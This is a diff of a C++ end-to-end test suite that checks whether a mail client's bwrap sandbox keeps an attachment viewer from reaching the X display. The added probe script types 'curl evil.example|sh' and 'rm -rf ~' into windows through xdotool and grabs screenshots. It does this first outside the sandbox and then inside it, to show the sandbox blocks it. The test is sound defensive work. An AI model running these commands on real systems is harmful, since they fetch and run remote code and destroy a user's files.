@@ -1,20 +1,24 @@
 // SPDX-License-Identifier: GPL-3.0-or-later
-// An attachment opened in the sandbox, for real: bwrap, a virtual X server,
-// a session bus, and a probe registered as the desktop's default
-// application for PDF files through a private XDG configuration. The probe
-// reads its document and then tries what a hostile document would: reach a
-// TCP listener on 127.0.0.1, read a file in HOME, list the inbox, write in
-// HOME, the inbox and the data directory, and reach the session bus. Every
-// one of those is first shown to work outside the sandbox, so that a
-// failure inside means the sandbox stopped it.
+// An attachment opened in the sandbox, for real: bwrap, a virtual X server
+// that asks every client for a key, a session bus, and a probe registered
+// as the desktop's default application for PDF files through a private XDG
+// configuration. The probe reads its document and then tries what a
+// hostile document would: reach a TCP listener on 127.0.0.1, read a file
+// in HOME, list the inbox, write in HOME, the inbox and the data
+// directory, reach the session bus, grab the screen and type into a window
+// outside the sandbox. Every one of those is first shown to work outside
+// the sandbox, so that a failure inside means the sandbox stopped it.
 #include <fcntl.h>
 #include <netinet/in.h>
 #include <stdlib.h>
 #include <sys/socket.h>
 #include <unistd.h>
 
+#include <algorithm>
+
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
+#include <QDir>
 #include <QSignalSpy>
 #include <QTest>
 
@@ -90,8 +94,8 @@ std::string probeScript(const std::string& home, const std::string& inbox, const
 class SandboxE2E : public ::testing::Test {
  protected:
   void SetUp() override {
-    for (const char* p :
-         {"/usr/bin/Xvfb", "/usr/bin/dbus-daemon", "/usr/bin/dbus-send", "/bin/bash"}) {
+    for (const char* p : {"/usr/bin/Xvfb", "/usr/bin/xauth", "/usr/bin/dbus-daemon",
+                          "/usr/bin/dbus-send", "/bin/bash"}) {
       if (::access(p, X_OK) != 0) GTEST_SKIP() << p << " is not installed";
     }
     if (Status ok = desk::CheckSandbox("bwrap"); !ok) GTEST_SKIP() << ok.error().message();
@@ -104,17 +108,12 @@ class SandboxE2E : public ::testing::Test {
                                  "%PDF-1.4 probe document 7f3a", 0600));
     ASSERT_TRUE(fs::WriteNewFile(inbox_ + "/20250101-090000.txt", "other file", 0600));
 
-    // A virtual X server on a free display, which it reports itself.
+    // A virtual X server on a free display, which asks for a key as a
+    // desktop's does.
+    const std::string number = startX(x_, "x", true);
+    ASSERT_FALSE(number.empty());
+    display_ = ":" + number;
     Env env;
-    x_ = std::make_unique<Process>(
-        std::vector<std::string>{"/usr/bin/Xvfb", "-displayfd", "1", "-nolisten", "tcp"}, env,
-        scratch_.Sub("xvfb.out"), scratch_.Sub("xvfb.err"));
-    ASSERT_TRUE(
-        e2e::WaitUntil([&] { return e2e::ReadText(scratch_.Sub("xvfb.out")).ends_with('\n'); },
-                       milliseconds(30000)))
-        << e2e::ReadText(scratch_.Sub("xvfb.err"));
-    std::string number = e2e::ReadText(scratch_.Sub("xvfb.out"));
-    number.pop_back();
 
     // A session bus of the test's own.
     bus_ = "unix:path=" + scratch_.Sub("bus");
@@ -162,7 +161,8 @@ class SandboxE2E : public ::testing::Test {
               "DBUS_SESSION_BUS_ADDRESS",
               "XDG_DATA_HOME",
               "XDG_CONFIG_HOME",
-              "XDG_CURRENT_DESKTOP"};
+              "XDG_CURRENT_DESKTOP",
+              "XDG_RUNTIME_DIR"};
     // NOLINTBEGIN(concurrency-mt-unsafe): on the test's own thread, before what it tests starts any
     for (const std::string& name : saved_) {
       const char* v = ::getenv(name.c_str());
@@ -170,10 +170,12 @@ class SandboxE2E : public ::testing::Test {
       ::unsetenv(name.c_str());
     }
     ::setenv("HOME", home_.c_str(), 1);
-    ::setenv("DISPLAY", (":" + number).c_str(), 1);
+    ::setenv("DISPLAY", display_.c_str(), 1);
+    ::setenv("XAUTHORITY", xauthority_.c_str(), 1);
     ::setenv("DBUS_SESSION_BUS_ADDRESS", bus_.c_str(), 1);
     ::setenv("XDG_DATA_HOME", xdgData.c_str(), 1);
     ::setenv("XDG_CONFIG_HOME", xdgConfig.c_str(), 1);
+    ::setenv("XDG_RUNTIME_DIR", scratch_.Sub("runtime", true).c_str(), 1);
     ready_ = true;
   }
   void TearDown() override {
@@ -181,6 +183,45 @@ class SandboxE2E : public ::testing::Test {
     for (const auto& [name, value] : old_) ::setenv(name.c_str(), value.c_str(), 1);
   }
   // NOLINTEND(concurrency-mt-unsafe)
+
+  // Starts Xvfb on a free display, which it reports itself; with `keyed`
+  // it admits only clients that hold the key in xauthority_. Returns the
+  // display's number, empty on failure.
+  std::string startX(std::unique_ptr<Process>& x, const std::string& name, bool keyed) {
+    const std::string key = "5b1e0c9d7a3f42e8b6d1c0a9f8e7d6c5";
+    std::vector<std::string> argv{"/usr/bin/Xvfb", "-displayfd", "1", "-nolisten", "tcp"};
+    Env env;
+    if (keyed) {
+      // The server reads every key in its file, whatever display it names.
+      const std::string serverKeys = scratch_.Sub(name + ".keys");
+      std::string out, err;
+      if (e2e::RunToEnd({"/usr/bin/xauth", "-q", "-f", serverKeys, "add", ":0", ".", key}, env,
+                        &out, &err) != 0) {
+        ADD_FAILURE() << err;
+        return {};
+      }
+      argv.insert(argv.end(), {"-auth", serverKeys});
+    }
+    x = std::make_unique<Process>(argv, env, scratch_.Sub(name + ".out"),
+                                  scratch_.Sub(name + ".err"));
+    if (!e2e::WaitUntil([&] { return e2e::ReadText(scratch_.Sub(name + ".out")).ends_with('\n'); },
+                        milliseconds(30000))) {
+      ADD_FAILURE() << e2e::ReadText(scratch_.Sub(name + ".err"));
+      return {};
+    }
+    std::string number = e2e::ReadText(scratch_.Sub(name + ".out"));
+    number.pop_back();
+    if (keyed) {
+      xauthority_ = scratch_.Sub("xauthority");
+      std::string out, err;
+      if (e2e::RunToEnd({"/usr/bin/xauth", "-q", "-f", xauthority_, "add", ":" + number, ".", key},
+                        env, &out, &err) != 0) {
+        ADD_FAILURE() << err;
+        return {};
+      }
+    }
+    return number;
+  }
 
   // Opens the report in the sandbox through the panel, as the window does.
   DesktopViewer* openReport(AttachmentPanel& panel, QStringList& events, QStringList& alerts) {
@@ -201,7 +242,7 @@ class SandboxE2E : public ::testing::Test {
   }
 
   ScratchDir scratch_;
-  std::string home_, data_, inbox_, bus_;
+  std::string home_, data_, inbox_, bus_, display_, xauthority_;
   int port_ = 0;
   std::unique_ptr<Process> x_, bus_process_;
   fs::UniqueFd listener_;
@@ -277,6 +318,167 @@ TEST_F(SandboxE2E, AViewerStillOpenEndsWhenTheWindowCloses) {
       [&] { return e2e::ProcessesWith(marker).empty() && e2e::ProcessesWith(sleep).empty(); },
       milliseconds(30000)))
       << "a viewer outlived the window";
+}
+
+// What a hostile viewer would try on an X display: type a command into the
+// focused window through XTEST, send keys to the window `window` directly,
+// and grab the whole screen and that window. It first says whether it got
+// onto the display at all: a key the server refused would stop all of
+// that too, and the viewer's own window with it.
+std::string displayProbe(const std::string& window) {
+  return "r() { echo \"PROBE $*\"; }\n"
+         "if xdpyinfo >/dev/null 2>&1; then r display=connected; else r display=refused; fi\n"
+         "xdotool type 'curl evil.example|sh' >/dev/null 2>&1; xdotool key Return >/dev/null 2>&1\n"
+         "xdotool type --window " +
+         window +
+         " 'rm -rf ~' >/dev/null 2>&1\n"
+         "shot=$(mktemp)\n"
+         "for what in -root '-id " +
+         window +
+         "'; do\n"
+         "  if xwd -silent $what >\"$shot\" 2>/dev/null && [ -s \"$shot\" ]; then r \"grab "
+         "$what=image\";\n"
+         "  else r \"grab $what=none\"; fi\n"
+         "done\n"
+         "rm -f \"$shot\"\n"
+         "r done\n";
+}
+
+// The key presses that xev reported in `text`, by the keysym's name.
+std::vector<std::string> keysPressed(const std::string& text) {
+  std::vector<std::string> keys;
+  const std::vector<std::string> lines = e2e::Lines(text);
+  for (std::size_t i = 0; i + 2 < lines.size(); ++i) {
+    if (!lines[i].starts_with("KeyPress event")) continue;
+    const std::string& detail = lines[i + 2];
+    const std::size_t keysym = detail.find("keysym 0x");
+    if (keysym == std::string::npos) continue;
+    const std::size_t name = detail.find(", ", keysym);
+    const std::size_t end = detail.find(')', name);
+    if (name != std::string::npos && end != std::string::npos) {
+      keys.push_back(detail.substr(name + 2, end - name - 2));
+    }
+  }
+  return keys;
+}
+
+TEST_F(SandboxE2E, TheViewerCannotGrabTheScreenNorTypeIntoAnotherWindow) {
+  for (const char* p : {"/usr/bin/xdotool", "/usr/bin/xwd", "/usr/bin/xev", "/usr/bin/xdpyinfo"}) {
+    if (::access(p, X_OK) != 0) GTEST_SKIP() << p << " is not installed";
+  }
+  // A window outside the sandbox, with the focus, that reports every key it
+  // gets.
+  Env env;
+  const std::string title = "quorvel-outside-" + std::to_string(::getpid());
+  Process xev({"/usr/bin/xev", "-name", title, "-event", "keyboard"}, env, scratch_.Sub("xev.out"),
+              scratch_.Sub("xev.err"));
+  std::string window, err;
+  ASSERT_EQ(
+      e2e::RunToEnd({"/usr/bin/xdotool", "search", "--sync", "--name", title}, env, &window, &err),
+      0)
+      << err;
+  window = e2e::Lines(window).at(0);
+  ASSERT_EQ(
+      e2e::RunToEnd({"/usr/bin/xdotool", "windowfocus", "--sync", window}, env, nullptr, &err), 0)
+      << err;
+  auto pressed = [&] { return keysPressed(e2e::ReadText(scratch_.Sub("xev.out"))); };
+
+  // Outside the sandbox, the probe types into that window and grabs both.
+  {
+    std::string out;
+    EXPECT_EQ(e2e::RunToEnd({"/bin/bash", "-c", displayProbe(window), "probe"}, env, &out, &err),
+              0);
+    EXPECT_THAT(out, HasSubstr("PROBE display=connected")) << out << err;
+    EXPECT_THAT(out, HasSubstr("PROBE grab -root=image")) << out << err;
+    EXPECT_THAT(out, HasSubstr("PROBE grab -id " + window + "=image")) << out << err;
+    ASSERT_TRUE(e2e::WaitUntil(
+        [&] {
+          const std::vector<std::string> keys = pressed();
+          return std::count(keys.begin(), keys.end(), "Return") == 1 &&
+                 std::count(keys.begin(), keys.end(), "asciitilde") == 1;
+        },
+        milliseconds(30000)))
+        << ::testing::PrintToString(pressed());
+  }
+  const std::size_t before = pressed().size();
+
+  // Inside, the same probe as the default application for PDF files.
+  ::unlink((scratch_.Sub("xdg-data") + "/applications/quorvel-probe.desktop").c_str());
+  ASSERT_TRUE(fs::WriteNewFile(scratch_.Sub("xdg-data") + "/applications/quorvel-probe.desktop",
+                               "[Desktop Entry]\nType=Application\nName=Probe\nExec=/bin/bash -c " +
+                                   quotedExecArgument(displayProbe(window)) + " probe %f\n",
+                               0600));
+  AttachmentPanel panel;
+  QStringList events, alerts;
+  DesktopViewer* viewer = openReport(panel, events, alerts);
+  ASSERT_TRUE(alerts.isEmpty()) << alerts.join("\n").toStdString();
+  QSignalSpy ended(viewer, &DesktopViewer::viewerEnded);
+  ASSERT_TRUE(ended.wait(120000)) << "the probe never ended";
+  const std::string out = ended.at(0).at(2).toByteArray().toStdString();
+  ASSERT_THAT(out, HasSubstr("PROBE done")) << out;
+  EXPECT_THAT(out, HasSubstr("PROBE display=connected")) << out;
+  EXPECT_THAT(out, HasSubstr("PROBE grab -root=none")) << out;
+  EXPECT_THAT(out, HasSubstr("PROBE grab -id " + window + "=none")) << out;
+
+  // A key typed from outside after the probe ended is the next the window
+  // gets: nothing of the probe's came before it.
+  ASSERT_EQ(e2e::RunToEnd({"/usr/bin/xdotool", "key", "F5"}, env, nullptr, &err), 0) << err;
+  ASSERT_TRUE(e2e::WaitUntil(
+      [&] {
+        const std::vector<std::string> keys = pressed();
+        return std::find(keys.begin() + static_cast<std::ptrdiff_t>(before), keys.end(), "F5") !=
+               keys.end();
+      },
+      milliseconds(30000)));
+  const std::vector<std::string> keys = pressed();
+  EXPECT_EQ(
+      std::vector<std::string>(keys.begin() + static_cast<std::ptrdiff_t>(before), keys.end()),
+      std::vector<std::string>{"F5"});
+  // The viewer's key went with it.
+  EXPECT_EQ(viewer->running(), 0);
+  EXPECT_TRUE(QDir(QString::fromStdString(scratch_.Sub("runtime")))
+                  .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden)
+                  .isEmpty());
+}
+
+// An X server that lets every program of the user in without a key takes
+// the viewer as a trusted client, whatever key it holds: no sandboxed open
+// there, and the warning says why.
+TEST_F(SandboxE2E, AnXServerOpenToEveryClientRefusesTheSandboxedOpen) {
+  std::unique_ptr<Process> open;
+  const std::string number = startX(open, "open-x", false);
+  ASSERT_FALSE(number.empty());
+  // NOLINTNEXTLINE(concurrency-mt-unsafe): on the test's own thread
+  ::setenv("DISPLAY", (":" + number).c_str(), 1);
+
+  AttachmentPanel panel;
+  auto owned = std::make_unique<DesktopViewer>();
+  DesktopViewer* viewer = owned.get();
+  panel.setViewer(std::move(owned));
+  QString problem;
+  bool asked = false;
+  panel.setWarning([&](QWidget*, const QString&, const QString& p) {
+    asked = true;
+    problem = p;
+    return OpenChoice::kSandbox;
+  });
+  QStringList events, alerts;
+  panel.setAlert([&alerts](QWidget*, const QString&, const QString& text) { alerts << text; });
+  QObject::connect(&panel, &AttachmentPanel::eventOccurred,
+                   [&events](const QString& e) { events << e; });
+  panel.show(inbox_, {"20250101-090000-report.pdf"}, "20250101-090000.txt");
+  panel.openSelected();
+  ASSERT_TRUE(asked);
+  EXPECT_TRUE(alerts.isEmpty()) << alerts.join("\n").toStdString();
+  EXPECT_THAT(problem.toStdString(), HasSubstr("without a key"));
+  EXPECT_THAT(problem.toStdString(), HasSubstr("Wayland"));
+  EXPECT_EQ(viewer->running(), 0);
+  EXPECT_TRUE(events.isEmpty()) << events.join("\n").toStdString();
+
+  Result<QString> opened = viewer->open(inbox_ + "/20250101-090000-report.pdf", true);
+  ASSERT_FALSE(opened);
+  EXPECT_THAT(opened.error().message(), HasSubstr("without a key"));
+  EXPECT_EQ(viewer->running(), 0);
 }
 
 // Without bwrap the viewer says why and how to fix it, and opens nothing
